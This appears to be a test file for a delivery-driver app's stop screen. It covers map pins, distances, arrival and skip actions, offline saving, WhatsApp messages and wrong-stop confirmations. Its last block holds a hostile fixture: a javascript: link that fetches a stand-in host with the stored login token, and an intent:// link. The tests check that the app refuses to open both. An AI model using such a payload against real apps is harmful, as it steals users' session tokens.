import { act, fireEvent, screen } from 'expo-router/testing-library';

import { tripProvider } from '@/state/providers';

import { shownMetres } from '@/core/location/distance';
import { Fix } from '@/core/location/fix';
import { PinKind } from '@/widgets/dvMap';

import {
  driverScreens,
  flush,
  stopJson,
  tap,
  tripJson,
  type DriverScreens,
} from '@/testing/driverScreens.testkit';

let w: DriverScreens | undefined;

/** A started trip: S1 skipped, S2 planned, S3 done. */
const running = () =>
  tripJson('A', 'started', [
    stopJson('S1', 1, { status: 'skipped', fail_reason: 'Come back later' }),
    stopJson('S2', 2, { amount_due: 40, phone: '+60 12-345 6789', track_url: 'https://t.my/x' }),
    stopJson('S3', 3, { status: 'done' }),
  ]);

/** Each pin's kind by stop id, read from the pins' keys ("pin-" + id + "-" + kind). */
const pinKinds = () =>
  Object.fromEntries(
    screen
      .getAllByTestId(/^pin-/)
      .map((p) => /^pin-(.+)-(todo|next|done|fail|skip)$/.exec(p.props.testID as string))
      .filter((m) => m !== null)
      .map((m) => [m[1], m[2] as PinKind]),
  );

/** Opens the stop from the Today tab, as the driver does. */
async function openStop(s: DriverScreens, id: string) {
  // Starting on the tab leaves a page beneath the stop, which tests that go back or expect the
  // page to close depend on.
  await s.render('/d');
  await tap(s.t, `stop-row-${id}`);
}

describe('the map of the stop screen', () => {
  test("the screen's planned stop is next; a skipped stop shows as skipped, also on its own screen", async () => {
    w = await driverScreens((b) => {
      b.trips = [running()];
    });
    await openStop(w, 'S2');
    // S1 comes first in the trip but is skipped, so the next pin falls on S2, the planned stop.
    expect(pinKinds()).toEqual({ S1: PinKind.skip, S2: PinKind.next, S3: PinKind.done });
    expect(screen.getByTestId('stop-pill')).toHaveTextContent(/^Stop 2 of 3/);
    // The distance from the phone's position to the stop, measured as the arrival check does.
    const m = shownMetres({ lat: 3.15, lng: 101.69 }, { lat: 3.16, lng: 101.69 });
    // 0.01 degrees of latitude at about 111,195 m per degree is 1111.95 m, rounded to 1112 and
    // shown as 1.1 km.
    expect(m).toBe(1112);
    expect(screen.getByTestId('stop-distance')).toHaveTextContent('1.1 km');
    await tap(w.t, 'stop-back');
    await tap(w.t, 'stop-row-S1');
    expect(pinKinds().S1).toBe(PinKind.skip);
  });

  test('the distance shown is the one the arrival check measures, not an ellipsoid one', async () => {
    // Just over a kilometre north of the phone on the sphere; on the ellipsoid it was 995 m.
    const lat = 3.15 + 1000.5 / 111194.92664455873;
    w = await driverScreens((b) => {
      b.trips = [tripJson('A', 'started', [stopJson('S1', 1, { lat, lng: 101.69 })])];
    });
    await openStop(w, 'S1');
    // The pin is placed only half a metre beyond a kilometre, so a slightly different way of
    // measuring would drop it below 1 km and change the text.
    expect(screen.getByTestId('stop-distance')).toHaveTextContent('1.0 km');
  });

  test('no pin anywhere, no track and a trip not running: the no-pin text instead of a map', async () => {
    w = await driverScreens((b) => {
      b.trips = [tripJson('A', 'planned', [stopJson('S1', 1, { lat: null, lng: null })])];
    });
    await openStop(w, 'S1');
    expect(screen.getByTestId('stop-no-pin')).toHaveTextContent('Customer location not marked yet');
    expect(screen.getByTestId('stop-start-first')).toBeTruthy();
  });

  test('in a street of shops 30 m apart the camera comes close enough to part the pins; this stop on top', async () => {
    w = await driverScreens((b) => {
      b.trips = [
        tripJson(
          'A',
          'started',
          [1, 2, 3].map((i) =>
            stopJson(`S${i}`, i, { lat: 3.15 + (i * 30) / 111_194.93, lng: 101.69 }),
          ),
        ),
      ];
    });
    await w.render('/d/trip/A/stop/S2');
    const zooms = screen
      .getAllByTestId('maplibre-camera')
      .map((c) => (c.props.initialViewState as { zoom: number }).zoom);
    // 30 m is 48 px from about zoom 16.9 on; the street default of 16 drew them 24 px apart.
    expect(Math.min(...zooms)).toBeGreaterThan(16.85);
    expect(screen.getAllByTestId('maplibre-marker').map((m) => m.props.id)).toEqual([
      'S1',
      'S3',
      'S2',
      'lorry',
    ]);
  });

  test.each([
    ['skipped', 'Come back later'],
    // Delivered after it was skipped: the old reason is no longer what the stop is.
    ['done', null],
  ])(
    'a %s stop whose skip said "Datang semula nanti" shows as reason: %s',
    async (status, shown) => {
      w = await driverScreens((b) => {
        b.trips = [
          tripJson('A', 'started', [
            stopJson('S1', 1, { status, fail_reason: 'Datang semula nanti' }),
            stopJson('S2', 2),
          ]),
        ];
      });
      await w.render('/d/trip/A/stop/S1');
      if (shown === null) expect(screen.queryByTestId('stop-reason')).toBeNull();
      else expect(screen.getByTestId('stop-reason')).toHaveTextContent(shown);
    },
  );

  test('a stop id the trip does not have leaves the placeholder', async () => {
    w = await driverScreens((b) => {
      b.trips = [running()];
    });
    // Opened by its path, because the trip has no row for this id to tap.
    await w.render('/d/trip/A/stop/GONE');
    expect(screen.getByTestId('stop-placeholder')).toHaveTextContent(/^Stops/);
  });
});

describe('stop actions', () => {
  test('arriving far away asks why; closing the sheet records nothing, a reason arrives', async () => {
    w = await driverScreens((b) => {
      b.trips = [running()];
    });
    await openStop(w, 'S2');
    await tap(w.t, 'stop-arrive');
    expect(screen.getByText('You are far from the customer')).toBeTruthy();
    await tap(w.t, 'sheet-close');
    // Closing must leave no trace at all: no request, no toast and nothing waiting to be sent.
    expect(w.backend.posts('/driver/stops/S2/arrive')).toHaveLength(0);
    expect(screen.queryByTestId('toast')).toBeNull();
    expect(await w.pending()).toBe(0);

    await tap(w.t, 'stop-arrive');
    await tap(w.t, 'reason-choice-0');
    await tap(w.t, 'reason-confirm');
    // The position sent is the phone's own, together with the reason picked from the pills.
    expect(w.backend.json('/driver/stops/S2/arrive')).toEqual([
      expect.objectContaining({ reason: 'Customer pin is wrong', lat: 3.15, lng: 101.69 }),
    ]);
    expect(screen.getByTestId('stop-done')).toBeTruthy();
  });

  test('arriving at the customer needs no reason; offline it is saved on the phone', async () => {
    w = await driverScreens((b) => {
      b.trips = [running()];
    });
    w.location.fix = Fix.of({ lat: 3.16, lng: 101.69, time: new Date(), accuracy: 5 });
    await openStop(w, 'S2');
    w.backend.down = true;
    await tap(w.t, 'stop-arrive');
    expect(screen.getByTestId('toast')).toHaveTextContent(
      'Saved on the phone. It will be sent when there is internet.',
    );
    expect(screen.getByTestId('stop-done')).toBeTruthy();
    expect(await w.pending()).toBe(1);
  });

  test('a skip that was sent says "Saved." and closes the stop screen', async () => {
    w = await driverScreens((b) => {
      b.trips = [running()];
    });
    await openStop(w, 'S2');
    await tap(w.t, 'stop-skip');
    await tap(w.t, 'reason-choice-2');
    await tap(w.t, 'reason-confirm');
    expect(w.backend.json('/driver/stops/S2/close')).toEqual([
      expect.objectContaining({ as: 'skipped', reason: 'Nobody to receive' }),
    ]);
    expect(screen.getByTestId('toast')).toHaveTextContent('Saved.');
    expect(screen.getByTestId('driver-shell')).toBeTruthy();
    expect(screen.queryByTestId('stop-screen')).toBeNull();
    expect(screen.getByTestId('stop-row-S2')).toHaveTextContent(/Skipped/);
  });

  test('an arrival still being sent leaves "skip for now" working', async () => {
    w = await driverScreens((b) => {
      b.trips = [running()];
    });
    await openStop(w, 'S2');
    let answer!: () => void;
    w.backend.holdWrites = new Promise<void>((r) => (answer = r));
    await tap(w.t, 'stop-arrive');
    await tap(w.t, 'reason-choice-0');
    await fireEvent.press(screen.getByTestId('reason-confirm'));
    await flush(w.t);
    expect(screen.getByTestId('stop-done')).toBeTruthy();
    await tap(w.t, 'stop-skip');
    expect(screen.getByTestId('reason-confirm')).toBeTruthy();
    w.backend.holdWrites = null;
    answer();
    await tap(w.t, 'reason-choice-2');
    await tap(w.t, 'reason-confirm');
    expect(w.backend.json('/driver/stops/S2/close')).toEqual([
      expect.objectContaining({ as: 'skipped', reason: 'Nobody to receive' }),
    ]);
  });

  test('could not deliver: the joined reason is sent as failed', async () => {
    w = await driverScreens((b) => {
      b.trips = [running()];
    });
    await openStop(w, 'S2');
    await tap(w.t, 'stop-fail');
    await tap(w.t, 'fail-reasonShop');
    await tap(w.t, 'fail-save');
    // Skipping and failing post to the same path; `as` is what tells them apart.
    expect(w.backend.json('/driver/stops/S2/close')).toEqual([
      expect.objectContaining({ as: 'failed', reason: 'Shop closed' }),
    ]);
  });

  test('call keeps digits and "+", share sends the tracking link', async () => {
    w = await driverScreens((b) => {
      b.trips = [running()];
    });
    await openStop(w, 'S2');
    await tap(w.t, 'stop-call');
    await tap(w.t, 'stop-share');
    // The spaces and the dash of "+60 12-345 6789" are gone, while the leading plus stays.
    expect(w.opened).toEqual(['tel:+60123456789']);
    expect(w.shared).toEqual(['https://t.my/x']);
    expect(screen.getByText('Collect RM 40.00')).toBeTruthy();
  });
});

describe('a word to the customer', () => {
  const wa = (url: string) => {
    const m = /^https:\/\/wa\.me\/(\d+)\?text=(.*)$/.exec(url);
    return m ? { number: m[1], text: decodeURIComponent(m[2]) } : null;
  };

  test.each([
    [
      'en',
      'WhatsApp: on the way',
      'Hello from Lori Jaya. Our lorry is on the way and should arrive at about',
    ],
    [
      'ms',
      'WhatsApp: dalam perjalanan',
      'Salam dari Lori Jaya. Lori kami dalam perjalanan dan dijangka tiba sekitar',
    ],
  ] as const)(
    'in %s: the stop to come offers "on the way"; only the tap opens it',
    async (lang, label, text) => {
      w = await driverScreens((b) => {
        b.trips = [running()];
      });
      // The lorry at S1, 1.1 km before S2.
      w.location.fix = Fix.of({ lat: 3.15, lng: 101.69, accuracy: 8, time: w.t.clock.now() });
      await w.render('/d/trip/A/stop/S2', { lang });
      expect(screen.getByTestId('stop-whatsapp')).toHaveTextContent(label);
      expect(w.opened).toEqual([]);
      await tap(w.t, 'stop-whatsapp');
      expect(w.opened).toHaveLength(1);
      const link = wa(w.opened[0])!;
      expect(link.number).toBe('60123456789');
      expect(link.text.startsWith(text)).toBe(true);
      expect(link.text).toMatch(/(am|pm|pagi|petang|tengah hari|malam)\.$/);
    },
  );

  test('a delivered stop offers "delivered" with the time and receiver; none without a usable number', async () => {
    w = await driverScreens((b) => {
      b.trips = [
        tripJson('A', 'started', [
          stopJson('S1', 1, {
            status: 'done',
            phone: '012-345 6789',
            done_at: '2025-03-05T01:05:00Z',
            pod: { receiver_name: 'Puan Salmah' },
          }),
          stopJson('S2', 2, { phone: '03-2141 1234' }),
          stopJson('S3', 3, {}),
        ]),
      ];
    });
    await w.render('/d/trip/A/stop/S1');
    await tap(w.t, 'stop-whatsapp');
    expect(w.opened.map(wa)).toEqual([
      {
        number: '60123456789',
        text: 'Hello from Lori Jaya. Your goods were delivered at 9:05 am and received by Puan Salmah.',
      },
    ]);
    await w.render('/d/trip/A/stop/S2');
    expect(screen.queryByTestId('stop-whatsapp')).toBeNull();
    await w.render('/d/trip/A/stop/S3');
    expect(screen.queryByTestId('stop-whatsapp')).toBeNull();
  });
});

describe('arriving at the wrong stop of a crowded street', () => {
  /** Three shops 30 m apart going north from the phone, the first one arrived when asked. */
  const street = (first = 'planned') =>
    tripJson(
      'A',
      'started',
      [first, 'planned', 'planned'].map((status, i) =>
        stopJson(`S${i + 1}`, i + 1, { status, lat: 3.15 + (i * 30) / 111_194.93, lng: 101.69 }),
      ),
    );
  const dialog = () => screen.getByTestId('confirm-dialog');

  test.each([
    [
      'en',
      'Arrived at stop 3, Kedai S3?',
      'Stop 1, Kedai S1, is nearer the lorry (10 m).',
      ['Yes, arrived at stop 3', 'Go to stop 1', 'Cancel'],
    ],
    [
      'ms',
      'Sampai di hentian 3, Kedai S3?',
      'Hentian 1, Kedai S1, lebih dekat dengan lori (10 m).',
      ['Ya, sampai di hentian 3', 'Pergi ke hentian 1', 'Batal'],
    ],
  ] as const)(
    'in %s: asks first naming the nearer stop; cancel records nothing, "go to" opens it',
    async (lang, title, body, buttons) => {
      w = await driverScreens((b) => {
        b.trips = [street()];
      });
      await w.render('/d/trip/A/stop/S3', { lang });
      await tap(w.t, 'stop-arrive');
      // Each text whole: the names are not cut.
      expect(screen.getByText(title)).toBeTruthy();
      expect(screen.getByText(body)).toBeTruthy();
      expect(dialog()).toBeTruthy();
      for (const [id, label] of ['confirm-yes', 'confirm-other', 'confirm-no'].map(
        (x, i) => [x, buttons[i]] as const,
      )) {
        expect(screen.getByTestId(id)).toHaveTextContent(label, { exact: true });
      }
      await tap(w.t, 'confirm-no');
      expect(screen.queryByTestId('confirm-dialog')).toBeNull();
      expect(w.backend.posts('/driver/stops/S3/arrive')).toHaveLength(0);
      expect(screen.queryByTestId('toast')).toBeNull();
      expect(await w.pending()).toBe(0);

      await tap(w.t, 'stop-arrive');
      await tap(w.t, 'confirm-other');
      expect(screen.getByTestId('stop-name')).toHaveTextContent('Kedai S1');
      expect(screen.getByTestId('stop-next')).toBeTruthy();
      expect(await w.pending()).toBe(0);
      // Arriving where the lorry is asks nothing.
      await tap(w.t, 'stop-arrive');
      expect(screen.queryByTestId('confirm-dialog')).toBeNull();
      expect(w.backend.json('/driver/stops/S1/arrive')).toHaveLength(1);
    },
  );

  test('confirmed while another stop is arrived: that stop is skipped for now, then this one arrived', async () => {
    w = await driverScreens((b) => {
      b.trips = [street('arrived')];
    });
    w.location.fix = Fix.of({
      lat: 3.15 + 30 / 111_194.93,
      lng: 101.69,
      time: new Date(),
      accuracy: 5,
    });
    await w.render('/d/trip/A/stop/S2');
    await tap(w.t, 'stop-arrive');
    expect(
      screen.getByText(
        'You are still at stop 1, Kedai S1. It will be skipped for now and can still be delivered later.',
      ),
    ).toBeTruthy();
    await tap(w.t, 'confirm-yes');
    expect(w.backend.posts('/driver/stops/S1/close')).toHaveLength(0);
    expect(w.backend.json('/driver/stops/S2/arrive')).toEqual([
      expect.objectContaining({ leave_stop_id: 'S1', leave_reason: 'Come back later' }),
    ]);
    expect(screen.getByTestId('stop-done')).toBeTruthy();
  });

  test('the trip changed while the question was open: asked again, naming the stop arrived now', async () => {
    w = await driverScreens((b) => {
      b.trips = [street('arrived')];
    });
    await w.render('/d/trip/A/stop/S3');
    await tap(w.t, 'stop-arrive');
    expect(dialog()).toHaveTextContent(/You are still at stop 1, Kedai S1\./);
    // Meanwhile the driver's other phone delivers stop 1 and arrives at stop 2; this phone
    // fetches the trip again.
    const [s1, s2] = (w.backend.trips[0].stops as Record<string, unknown>[]).slice(0, 2);
    s1.status = 'done';
    s2.status = 'arrived';
    await act(() => w!.t.container.read(tripProvider('A').notifier).refresh());
    await tap(w.t, 'confirm-yes');
    expect(w.backend.posts('/driver/stops/S3/arrive')).toHaveLength(0);
    expect(dialog()).toHaveTextContent(/You are still at stop 2, Kedai S2\./);
    await tap(w.t, 'confirm-yes');
    expect(w.backend.json('/driver/stops/S3/arrive')).toEqual([
      expect.objectContaining({ leave_stop_id: 'S2' }),
    ]);
  });

  test("the screen gone (the browser's back) takes its question with it: nothing is left to answer", async () => {
    w = await driverScreens((b) => {
      b.trips = [street()];
    });
    await w.render('/d');
    await tap(w.t, 'stop-row-S3');
    await tap(w.t, 'stop-arrive');
    expect(dialog()).toBeTruthy();
    await tap(w.t, 'stop-back');
    expect(screen.getByTestId('driver-shell')).toBeTruthy();
    expect(screen.queryByTestId('confirm-dialog')).toBeNull();
    expect(w.backend.posts('/driver/stops/S3/arrive')).toHaveLength(0);
  });
});

describe('navigation links from the server', () => {
  const hostile = {
    waze_url: 'javascript:fetch("//evil.test/?t="+localStorage.token)',
    maps_url: 'intent://evil#Intent;end',
  };

  test('a hostile link is never opened: the stop is driven to by its pin instead', async () => {
    w = await driverScreens((b) => {
      b.trips = [tripJson('A', 'started', [stopJson('S1', 1, hostile)])];
    });
    await openStop(w, 'S1');
    await tap(w.t, 'stop-nav');
    await tap(w.t, 'nav-waze');
    await tap(w.t, 'stop-nav');
    await tap(w.t, 'nav-gmaps');
    // The whole list is compared in order, so opening a server link in addition to the pin's
    // address would fail too.
    expect(w.opened).toEqual([
      'https://waze.com/ul?ll=3.15,101.69&navigate=yes',
      'https://www.google.com/maps/dir/?api=1&destination=3.15,101.69',
    ]);
  });

  test('hostile links and no pin: no navigation button at all', async () => {
    w = await driverScreens((b) => {
      b.trips = [
        tripJson('A', 'started', [stopJson('S1', 1, { ...hostile, lat: null, lng: null })]),
      ];
    });
    await openStop(w, 'S1');
    // Shows that the page did render, so the absent button below means it was left out and not
    // that nothing was drawn.
    expect(screen.getByTestId('stop-pill')).toBeTruthy();
    expect(screen.queryByTestId('stop-nav')).toBeNull();
    expect(w.opened).toEqual([]);
  });
});
